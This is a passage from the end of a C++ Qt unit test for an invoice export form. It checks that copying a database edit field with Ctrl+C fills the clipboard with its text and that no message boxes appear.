        QTest::keyClick(m_form->part<TDBEdit>("DBEdit3"), Qt::Key_C, Qt::ControlModifier);
        QCOMPARE(QApplication::clipboard()->text(), m_form->part<TDBEdit>("DBEdit3")->text());
        QVERIFY(!m_form->part<TDBEdit>("DBEdit3")->text().isEmpty());
        QVERIFY2(m_program.boxes().isEmpty(), qPrintable(m_program.boxes().join('\n')));
    }
};

ORVANE_TEST_MAIN(TestInvoiceExport)
#include "tst_invoiceexport.moc"
